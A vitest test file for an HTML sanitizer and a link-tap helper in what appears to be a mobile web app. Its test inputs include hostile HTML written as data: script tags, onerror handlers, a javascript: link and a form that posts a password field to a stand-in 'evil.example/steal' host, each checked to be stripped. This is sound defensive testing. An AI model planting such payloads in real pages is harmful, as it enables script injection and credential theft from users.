import { describe, expect, it } from 'vitest'
import { JSDOM } from 'jsdom'
import { createSanitizer, linkTarget } from './sanitize'

const win = new JSDOM('<!doctype html><body></body>').window
const sanitize = createSanitizer(win)

/** The sanitised fragment, parsed, for asking what survived. */
function shown(html: unknown): DocumentFragment {
  // A template's content is inert: parsing it runs no scripts and loads no pictures, even if some
  // got through.
  const t = win.document.createElement('template')
  t.innerHTML = sanitize(html)
  return t.content
}

describe('sanitizeHtml', () => {
  it.each([
    ['a script', '<p>好</p><script>window.x=1</script>', 'script'],
    ['an event handler', '<img src="a.jpg" onerror="window.x=1"><p>好</p>', '[onerror]'],
    ['a style element', '<style>ion-footer{display:none}</style><p>好</p>', 'style'],
    ['a style attribute', '<p style="position:fixed;inset:0;z-index:99999">好</p>', '[style]'],
    [
      'a form and its controls',
      '<form action="https://evil.example/steal"><input name="pwd"><button>发送</button><select><option>1</option></select><textarea></textarea></form><p>好</p>',
      'form, input, button, select, option, textarea',
    ],
    ['a javascript: link', '<a href="javascript:window.x=1">好</a>', 'a[href]'],
    ['a relative link that would move the web view', '<a href="#/tab/class">好</a>', 'a[href]'],
    ['a link target', '<a href="https://shop.example/" target="_top">好</a>', '[target]'],
    [
      'an SVG with its own link and style',
      '<svg><a href="https://x.example/"><style>*{}</style><text>x</text></a></svg><p>好</p>',
      'svg, style',
    ],
    ['an iframe', '<iframe src="https://x.example/"></iframe><p>好</p>', 'iframe'],
    ["a class of the app's own styles", '<div class="ion-page">好</div>', '[class]'],
    ['an open dialog that would lie over the content', '<dialog open><p>盖住</p></dialog><p>好</p>', 'dialog'],
    [
      'widths and heights that would widen the screen',
      '<table width="4000" height="900"><tr><td width="4000">好</td></tr></table><img src="https://img.example/a.jpg" width="3000">',
      '[width], [height]',
    ],
  ])('drops %s and keeps the text', (_name, html, gone) => {
    const f = shown(html)
    expect(f.querySelectorAll(gone)).toHaveLength(0)
    expect(f.textContent).toContain('好')
  })

  it('keeps pictures, layout and openable links, marked to open without the opener', () => {
    const f = shown(
      '<h3>手工</h3><p><b>缝制</b></p><img src="https://img.example/a.jpg" alt="图"><a href="https://shop.example/x">看看</a><a href="tel:4008000000">电话</a>',
    )
    expect(f.querySelector('img')?.getAttribute('src')).toBe('https://img.example/a.jpg')
    expect(f.querySelector('b')?.textContent).toBe('缝制')
    expect([...f.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.getAttribute('rel')])).toEqual([
      ['https://shop.example/x', 'noopener noreferrer'],
      ['tel:4008000000', 'noopener noreferrer'],
    ])
  })

  // Values that aren't strings give an empty text instead of throwing or being turned into text.
  it.each([null, undefined, 3, {}, ['<p>x</p>'], ''])('shows nothing for %j', (html) => {
    expect(sanitize(html)).toBe('')
  })
})

describe('linkTarget', () => {
  const box = win.document.createElement('div')
  // The second link loses its `#top` address but stays an element, which gives the tests a link
  // without an href.
  box.innerHTML = sanitize('<p>说明 <a href="https://shop.example/x"><b>看看</b></a> <a href="#top">顶</a></p>')
  win.document.body.append(box)
  const outside = win.document.createElement('a')
  outside.setAttribute('href', 'https://elsewhere.example/')
  win.document.body.append(outside)

  it('finds the link around the tapped element and its openable address', () => {
    // The tapped element is the `b` inside the link, so the search has to climb to its ancestor.
    expect(linkTarget(box.querySelector('b'), box)).toEqual({ href: 'https://shop.example/x' })
  })
  it('finds a link left without an address, so the tap is still held back', () => {
    // An object with a null href means a link was hit; plain null means there was none.
    expect(linkTarget(box.querySelectorAll('a')[1], box)).toEqual({ href: null })
  })
  it('ignores taps beside links and links outside the fragment', () => {
    expect(linkTarget(box.querySelector('p'), box)).toBeNull()
    // This link has an openable address, so only its place outside `box` can rule it out.
    expect(linkTarget(outside, box)).toBeNull()
    expect(linkTarget(null, box)).toBeNull()
  })
})
